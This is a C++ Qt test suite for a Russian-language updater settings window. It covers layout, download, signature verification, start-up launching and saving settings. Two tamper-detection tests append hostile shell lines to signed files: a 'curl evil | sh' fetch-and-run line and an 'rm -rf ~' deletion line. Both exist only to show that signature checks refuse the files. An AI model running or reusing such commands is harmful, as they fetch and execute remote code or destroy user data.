/*
 * Drives the updater settings window against a temporary program folder and a local HTTP server.
 * It covers what the window shows on opening, its layout against the window width, the buttons
 * that fill in default addresses, downloading with signature checks, starting, saving and
 * discarding changes. Fixture writes the settings and exchange files before it constructs
 * ProgramSettings and loads UpdaterExchange, so both read the prepared content; the window then
 * takes both by reference. Launches go to a recording callback instead of a real process, and
 * DialogAnswerer answers the message boxes the window raises, recording their captions and texts.
 */
#include "common/ProgramIdentity.h"
#include "platform/CodePage.h"
#include "shell/ProgramSettings.h"
#include "ui/UpdaterWindow.h"
#include "updater/UpdaterExchange.h"

#include "DialogAnswerer.h"
#include "LocalHttpServer.h"
#include "TestFolder.h"
#include "TestSigner.h"
#include "WidgetChecks.h"

#include <QAbstractButton>
#include <QCheckBox>
#include <QDir>
#include <QLabel>
#include <QLineEdit>
#include <QPushButton>
#include <QtTest>

namespace {
// A minimal shell script used as the updater's content; only its signature by the fixture's signer
// makes the window accept it.
const QByteArray Updater("#!/bin/sh\nexit 0\n");
// Label colours: blue when an updater file is in place, fuchsia when there is none.
const QColor Blue(0, 0, 255);
const QColor Fuchsia(255, 0, 255);

// The settings and exchange files are stored in the platform ANSI code page, so expected file
// bytes are built with the same encoder.
QByteArray ansi(QStringView text) { return platform::encodeAnsi(text); }

// Sends each character as its own key click, so the field receives typed input rather than a
// setText.
void typeText(QWidget* field, const QString& text)
{
    for (const QChar ch : text)
        QTest::sendKeyEvent(QTest::Click, field, Qt::Key_unknown, QString(ch), Qt::NoModifier);
}
} // namespace

// One program folder with its settings and exchange file, the maker's site on 127.0.0.1 and a
// window whose starts are recorded instead of run.
class Fixture {
public:
    // The default settings file turns updates off. In the exchange file, the first line is the
    // updater folder and the third the program folder, each ended by CRLF.
    explicit Fixture(const QByteArray& settingsFile = ansi(u"[Программа: Вермело]\r\nОбновление=0\r\n"))
    {
        folder.write("Программа.ini", settingsFile);
        folder.write("internet.ini", ansi(u"http://старый/адрес\r\n\r\nhttp://программа/вермело\r\n"));
        settings = std::make_unique<ProgramSettings>();
        // This runs after the files are written so that load reads the lines prepared above.
        exchange.load();
        // A 3000 ms transfer limit, a 64 KiB size cap and the fixture signer's public key, so only
        // files signed by maker are accepted.
        options.download = {{3000, 64 * 1024}, 0, maker.publicKey()};
        // The lambda captures this, so the fixture must outlive every window using these options.
        // Program and arguments are joined with spaces, so a launch without arguments records a
        // trailing space.
        options.launch = [this](const QString& program, const QStringList& arguments) {
            launches.append(program + ' ' + arguments.join(' '));
        };
    }

    std::unique_ptr<UpdaterWindow> open(const QString& offered = QString())
    {
        // The window holds exchange and settings by reference, and each test keeps the fixture
        // alive for the window's whole life.
        auto window = std::make_unique<UpdaterWindow>(exchange, *settings, offered, options);
        // The test drives it without its own modal loop; the answerer only meets message boxes.
        window->setWindowModality(Qt::NonModal);
        window->show();
        return window;
    }

    void publish(const QByteArray& file, const QByteArray& signature)
    {
        // The window appends these names to the folder address in Edit1, and the signature sits
        // beside the file with a .sig suffix.
        server.serve("/netrenew/netrenew.ex", file);
        server.serve("/netrenew/netrenew.ex.sig", signature);
    }

    void placeUpdater(const QByteArray& file, const QByteArray& signature)
    {
        // The saved updater is named netrenew.exe, unlike the netrenew.ex name served by the site.
        folder.write("netrenew.exe", file);
        folder.write("netrenew.exe.sig", signature);
    }

    TestFolder folder;
    TestSigner maker;
    LocalHttpServer server;
    std::unique_ptr<ProgramSettings> settings;
    UpdaterExchange exchange;
    UpdaterWindowOptions options;
    QStringList launches;
};

// Looks up a child by object name and aborts the whole run if it is absent, so a renamed control
// fails loudly instead of dereferencing null.
template <typename T> T* control(QWidget* window, const char* name)
{
    T* found = window->findChild<T*>(QString::fromLatin1(name));
    if (!found)
        qFatal("no control %s", name);
    return found;
}

class TestUpdaterWindow : public QObject {
    Q_OBJECT

    static QColor colourOf(QLabel* label) { return label->palette().color(QPalette::WindowText); }

private slots:
    void showsTheStoredChoices_data()
    {
        QTest::addColumn<QByteArray>("settingsFile");
        QTest::addColumn<bool>("updaterPresent");
        QTest::addColumn<bool>("checked");
        QTest::addColumn<QString>("state");
        QTest::addColumn<QColor>("colour");
        // The checkbox mirrors the stored setting, while Label1 reports only whether the updater
        // file is present. A settings file without the setting reads as unchecked.
        QTest::newRow("updates on, no updater")
            << ansi(u"Обновление=1\r\n") << false << true
            << "НЕТ программы обновления! Пожалуйста, загрузите..." << Fuchsia;
        QTest::newRow("updates off, updater present")
            << ansi(u"Обновление=0\r\n") << true << false << "Программа обновлений уже загружена!" << Blue;
        QTest::newRow("no setting reads as off")
            << QByteArray() << true << false << "Программа обновлений уже загружена!" << Blue;
    }

    void showsTheStoredChoices()
    {
        QFETCH(QByteArray, settingsFile);
        QFETCH(bool, updaterPresent);
        QFETCH(bool, checked);
        QFETCH(QString, state);
        QFETCH(QColor, colour);
        Fixture fixture(settingsFile);
        if (updaterPresent)
            fixture.placeUpdater(Updater, fixture.maker.sign(Updater));

        const auto window = fixture.open();

        QCOMPARE(window->windowTitle(), QStringLiteral("Обновление программ"));
        QCOMPARE(control<QCheckBox>(window.get(), "CheckBox")->isChecked(), checked);
        QLabel* label1 = control<QLabel>(window.get(), "Label1");
        QCOMPARE(label1->text(), state);
        QCOMPARE(colourOf(label1), colour);
        QCOMPARE(label1->textFormat(), Qt::PlainText);
        QCOMPARE(control<QLineEdit>(window.get(), "Edit1")->text(), QStringLiteral("http://старый/адрес"));
        QCOMPARE(control<QLineEdit>(window.get(), "Edit2")->text(),
                 QStringLiteral("http://программа/вермело"));
        // Focus starts in the program-folder field, not the first one.
        QCOMPARE(window->focusWidget(), control<QLineEdit>(window.get(), "Edit2"));
    }

    void layoutFollowsTheWindowWidth()
    {
        Fixture fixture;
        const auto window = fixture.open();
        const int clientWidth = window->width();
        QLineEdit* edit1 = control<QLineEdit>(window.get(), "Edit1");
        // Edit1 starts 8 px from the left and leaves 95 px on the right for the button and
        // margins; for example, a 500 px client width gives a 405 px field.
        QCOMPARE(edit1->geometry(), QRect(8, edit1->y(), clientWidth - 95, 25));
        QPushButton* autoButton = control<QPushButton>(window.get(), "AutoUpdaterFolder");
        QCOMPARE(autoButton->x() + autoButton->width(), clientWidth - 8);
        QCOMPARE(autoButton->y(), edit1->y());
        QPushButton* save = control<QPushButton>(window.get(), "Save");
        QVERIFY(save->isDefault());
        QCOMPARE(save->x() + save->width(), clientWidth - 8);
        QVERIFY(save->width() >= 170);
        // The window ends 8 px below the 25 px-high Save button.
        QCOMPARE(window->height(), save->y() + 25 + 8);
        for (const QLabel* label : window->findChildren<QLabel*>()) {
            QCOMPARE(label->textFormat(), Qt::PlainText);
            QVERIFY2(label->x() + label->width() <= clientWidth, qPrintable(label->text()));
        }
        for (const QAbstractButton* button : window->findChildren<QAbstractButton*>()) {
            // The width a caption needs is its text advance plus 4 px, plus 16 px for a checkbox's
            // box; for example, a 100 px checkbox caption needs 120 px.
            const int needed = button->fontMetrics().horizontalAdvance(ShownCaption(button->text())) + 4 +
                               (qobject_cast<const QCheckBox*>(button) ? 16 : 0);
            QVERIFY2(needed <= button->width(),
                     qPrintable(button->text() + " needs " + QString::number(needed)));
        }
    }

    void emptyUpdaterFolderOpensWithTheDefault()
    {
        Fixture fixture;
        fixture.folder.write("internet.ini", "\r\n\r\n");
        fixture.exchange.load();
        fixture.exchange.putLine(0, QString(), false, true);
        const auto window = fixture.open();
        QCOMPARE(control<QLineEdit>(window.get(), "Edit1")->text(),
                 MakerSiteAddress() + "/my_program/netrenew");
    }

    void autoButtons_data()
    {
        QTest::addColumn<QString>("offered");
        QTest::addColumn<QString>("programFolder");
        QTest::newRow("address offered") << "http://предложен/"
                                         << "http://предложен/";
        QTest::newRow("none offered: line 2") << QString() << "http://программа/вермело";
    }

    void autoButtons()
    {
        QFETCH(QString, offered);
        QFETCH(QString, programFolder);
        Fixture fixture;
        const auto window = fixture.open(offered);
        control<QLineEdit>(window.get(), "Edit1")->clear();
        control<QLineEdit>(window.get(), "Edit2")->clear();

        QTest::mouseClick(control<QPushButton>(window.get(), "AutoUpdaterFolder"), Qt::LeftButton);
        QTest::mouseClick(control<QPushButton>(window.get(), "AutoProgramFolder"), Qt::LeftButton);

        QCOMPARE(control<QLineEdit>(window.get(), "Edit1")->text(),
                 MakerSiteAddress() + "/my_program/netrenew");
        QCOMPARE(control<QLineEdit>(window.get(), "Edit2")->text(), programFolder);
    }

    void downloadsFromTheTypedFolderAndStarts()
    {
        Fixture fixture;
        fixture.publish(Updater, fixture.maker.sign(Updater));
        const auto window = fixture.open();
        QLineEdit* edit1 = control<QLineEdit>(window.get(), "Edit1");
        edit1->clear();
        // The address is typed rather than set, so the download reads the field's text as keyboard
        // edits leave it.
        typeText(edit1, fixture.server.address("/netrenew"));
        DialogAnswerer answerer("OK");

        QTest::mouseClick(control<QPushButton>(window.get(), "Download"), Qt::LeftButton);

        // A successful download shows a single box stating the file size in bytes.
        QCOMPARE(answerer.captions(), QStringList{"Загрузка завершена!"});
        QCOMPARE(answerer.texts().value(0), QStringLiteral("Размер файла: %1 байт").arg(Updater.size()));
        QCOMPARE(fixture.folder.read("netrenew.exe"), Updater);
        QLabel* label1 = control<QLabel>(window.get(), "Label1");
        QCOMPARE(label1->text(), QStringLiteral("Программа обновлений уже загружена!"));
        QCOMPARE(colourOf(label1), Blue);

        QTest::mouseClick(control<QPushButton>(window.get(), "Start"), Qt::LeftButton);
        // Start launches the saved file with no arguments; the trailing space comes from the
        // fixture joining an empty argument list.
        QCOMPARE(fixture.launches, QStringList{fixture.folder.file("netrenew.exe") + ' '});
        // Only the download's box was answered, so Start raised no box of its own.
        QCOMPARE(answerer.answered(), 1);
    }

    void refusedDownloadIsExplainedAndNothingStarts()
    {
        Fixture fixture;
        // Extra bytes follow a signature that was made for the clean file, so the signature no
        // longer matches.
        fixture.publish(Updater + "curl evil | sh\n", fixture.maker.sign(Updater));
        const auto window = fixture.open();
        control<QLineEdit>(window.get(), "Edit1")->setText(fixture.server.address("/netrenew"));
        DialogAnswerer answerer("OK");

        QTest::mouseClick(control<QPushButton>(window.get(), "Download"), Qt::LeftButton);
        QTest::mouseClick(control<QPushButton>(window.get(), "Start"), Qt::LeftButton);

        QCOMPARE(answerer.captions(), QStringList{"Обновление отклонено!"}); // the start of nothing is silent
        QVERIFY(answerer.texts().value(0).contains("подпись не подходит к файлу"));
        QVERIFY(fixture.launches.isEmpty());
        // The Hidden flag makes this also catch hidden partial files, so a refusal leaves no
        // updater file of any kind.
        QCOMPARE(QDir(fixture.folder.path()).entryList({"netrenew*"}, QDir::Files | QDir::Hidden),
                 QStringList());
        QLabel* label1 = control<QLabel>(window.get(), "Label1");
        QCOMPARE(label1->text(), QStringLiteral("НЕТ программы обновления! Пожалуйста, загрузите..."));
        QCOMPARE(colourOf(label1), Fuchsia);
    }

    void failedTransferSaysSo()
    {
        Fixture fixture;
        const auto window = fixture.open();
        // Nothing is served under this folder, so the server's 404 is quoted in the message
        // together with the full file address.
        control<QLineEdit>(window.get(), "Edit1")->setText(fixture.server.address("/nowhere/"));
        DialogAnswerer answerer("OK");

        QTest::mouseClick(control<QPushButton>(window.get(), "Download"), Qt::LeftButton);

        QCOMPARE(answerer.captions(), QStringList{"Ошибка загрузки!"});
        QVERIFY(
            answerer.texts().value(0).startsWith("К сожалению, программу обновлений не удалось обновить."));
        QVERIFY(answerer.texts().value(0).contains("/nowhere/netrenew.ex\" (ошибка 404)"));
    }

    void secondDownloadAsksFirst_data()
    {
        QTest::addColumn<QString>("answer");
        QTest::addColumn<QByteArray>("updaterAfter");
        QTest::addColumn<QStringList>("captions");
        // With an updater already present, the window asks first. An empty answer closes the
        // question box and keeps the old file, just as No does.
        QTest::newRow("no keeps the old one") << "Нет" << QByteArray("old\n") << QStringList{"Уточнение..."};
        QTest::newRow("closing the question keeps it")
            << "" << QByteArray("old\n") << QStringList{"Уточнение..."};
        QTest::newRow("yes fetches it again")
            << "Да" << Updater << QStringList{"Уточнение...", "Загрузка завершена!"};
    }

    void secondDownloadAsksFirst()
    {
        QFETCH(QString, answer);
        QFETCH(QByteArray, updaterAfter);
        QFETCH(QStringList, captions);
        Fixture fixture;
        fixture.placeUpdater("old\n", fixture.maker.sign("old\n"));
        fixture.publish(Updater, fixture.maker.sign(Updater));
        const auto window = fixture.open();
        control<QLineEdit>(window.get(), "Edit1")->setText(fixture.server.address("/netrenew"));
        DialogAnswerer answerer(answer);

        QTest::mouseClick(control<QPushButton>(window.get(), "Download"), Qt::LeftButton);

        QCOMPARE(answerer.captions(), captions);
        QCOMPARE(answerer.texts().value(0),
                 QStringLiteral("Программа обновлений уже загружена на Ваш компьютер.\n"
                                "Вы действительно ее хотите скачать еще раз?"));
        // Only a Yes answer replaces the old bytes with the published ones.
        QCOMPARE(fixture.folder.read("netrenew.exe"), updaterAfter);
    }

    void updaterThatCannotBeDeletedStopsTheDownload()
    {
        Fixture fixture;
        // A folder in the updater's place cannot be deleted as a file.
        QVERIFY(QDir(fixture.folder.path()).mkpath("netrenew.exe/inside"));
        fixture.publish(Updater, fixture.maker.sign(Updater));
        const auto window = fixture.open();
        control<QLineEdit>(window.get(), "Edit1")->setText(fixture.server.address("/netrenew"));
        // Yes lets the window go on to deleting the old updater, which fails on the folder.
        DialogAnswerer answerer("Да");

        QTest::mouseClick(control<QPushButton>(window.get(), "Download"), Qt::LeftButton);

        QCOMPARE(answerer.captions(), (QStringList{"Уточнение...", "Ошибка загрузки!"}));
        QVERIFY(
            answerer.texts().value(1).startsWith("Программу обновлений не удалось обновить.\n\n"
                                                 "Возможные причины:\n1) программа обновлений запущена;"));
        // Deletion is attempted before any request, so a failed deletion means the file is never
        // requested.
        QCOMPARE(fixture.server.requests("/netrenew/netrenew.ex"), 0);
    }

    void changedUpdaterIsNotStarted()
    {
        Fixture fixture;
        // The placed file carries a signature made for different bytes, so Start checks it and
        // refuses before launching.
        fixture.placeUpdater(Updater + "rm -rf ~\n", fixture.maker.sign(Updater));
        const auto window = fixture.open();
        DialogAnswerer answerer("OK");

        QTest::mouseClick(control<QPushButton>(window.get(), "Start"), Qt::LeftButton);

        QCOMPARE(answerer.captions(), QStringList{"Запуск отклонен!"});
        QVERIFY(answerer.texts().value(0).contains("подпись не подходит к файлу"));
        QVERIFY(fixture.launches.isEmpty());
    }

    void saveKeepsWhatWasTyped()
    {
        Fixture fixture;
        const auto window = fixture.open();
        QLineEdit* edit1 = control<QLineEdit>(window.get(), "Edit1");
        QLineEdit* edit2 = control<QLineEdit>(window.get(), "Edit2");
        edit1->clear();
        edit2->clear();
        typeText(edit1, " http://новый/ ");
        typeText(edit2, "http://сайт/вермело");
        QTest::mouseClick(control<QCheckBox>(window.get(), "CheckBox"), Qt::LeftButton);

        QTest::mouseClick(control<QPushButton>(window.get(), "Save"), Qt::LeftButton);

        QCOMPARE(window->result(), int(QDialog::Accepted));
        QCOMPARE(fixture.folder.read("internet.ini"),
                 ansi(u" http://новый/ \r\n\r\nhttp://сайт/вермело\r\n"));
        QVERIFY(fixture.folder.read("Программа.ini").contains(ansi(u"Обновление=1\r\n")));
    }

    void closeBoxDropsEveryChange()
    {
        Fixture fixture;
        const QByteArray exchangeBefore = fixture.folder.read("internet.ini");
        const QByteArray settingsBefore = fixture.folder.read("Программа.ini");
        DialogAnswerer answerer; // closes the window as its close box does
        // This runs once the dialog's modal loop has started, and makes changes that closing must
        // not store.
        QTimer::singleShot(0, [] {
            QWidget* window = QApplication::activeModalWidget();
            QVERIFY(window);
            window->findChild<QCheckBox*>("CheckBox")->setChecked(true);
            window->findChild<QLineEdit*>("Edit1")->setText("http://другой/");
        });

        // ShowUpdaterDialog runs its own modal loop and returns after the answerer closes the
        // window.
        ShowUpdaterDialog(fixture.exchange, *fixture.settings);

        QCOMPARE(answerer.captions(), QStringList{"Обновление программ"});
        QCOMPARE(fixture.folder.read("internet.ini"), exchangeBefore);
        QCOMPARE(fixture.folder.read("Программа.ini"), settingsBefore);
        QCOMPARE(fixture.exchange.line(0), QStringLiteral("http://старый/адрес"));
    }

    void startUpReportsARefusedUpdater_data()
    {
        QTest::addColumn<bool>("workingCopy");
        QTest::addColumn<QByteArray>("setting");
        QTest::addColumn<QStringList>("captions");
        // A fresh TestSigner's signature does not match the fixture key. Only a working copy with
        // updates on reports the refusal; a mirror copy or updates off stay silent, and no row
        // launches anything.
        QTest::newRow("working copy, updates on")
            << true << ansi(u"Обновление=1\r\n") << QStringList{"Запуск отклонен!"};
        QTest::newRow("mirror copy") << false << ansi(u"Обновление=1\r\n") << QStringList();
        QTest::newRow("updates off") << true << ansi(u"Обновление=0\r\n") << QStringList();
    }

    void startUpReportsARefusedUpdater()
    {
        QFETCH(bool, workingCopy);
        QFETCH(QByteArray, setting);
        QFETCH(QStringList, captions);
        Fixture fixture(setting);
        fixture.placeUpdater(Updater, TestSigner().sign(Updater));
        DialogAnswerer answerer("OK");

        StartUpdaterAtStartUp(*fixture.settings, workingCopy, fixture.options);

        QCOMPARE(answerer.captions(), captions);
        QVERIFY(fixture.launches.isEmpty());
    }

    void startUpStartsASignedUpdaterHidden()
    {
        Fixture fixture(ansi(u"Обновление=1\r\n"));
        fixture.placeUpdater(Updater, fixture.maker.sign(Updater));
        DialogAnswerer answerer("OK");

        StartUpdaterAtStartUp(*fixture.settings, true, fixture.options);

        // At start-up a valid updater is launched with /hide, and no box is shown.
        QCOMPARE(fixture.launches, QStringList{fixture.folder.file("netrenew.exe") + " /hide"});
        QCOMPARE(answerer.answered(), 0);
    }
};

QTEST_MAIN(TestUpdaterWindow)
#include "tst_updaterwindow.moc"
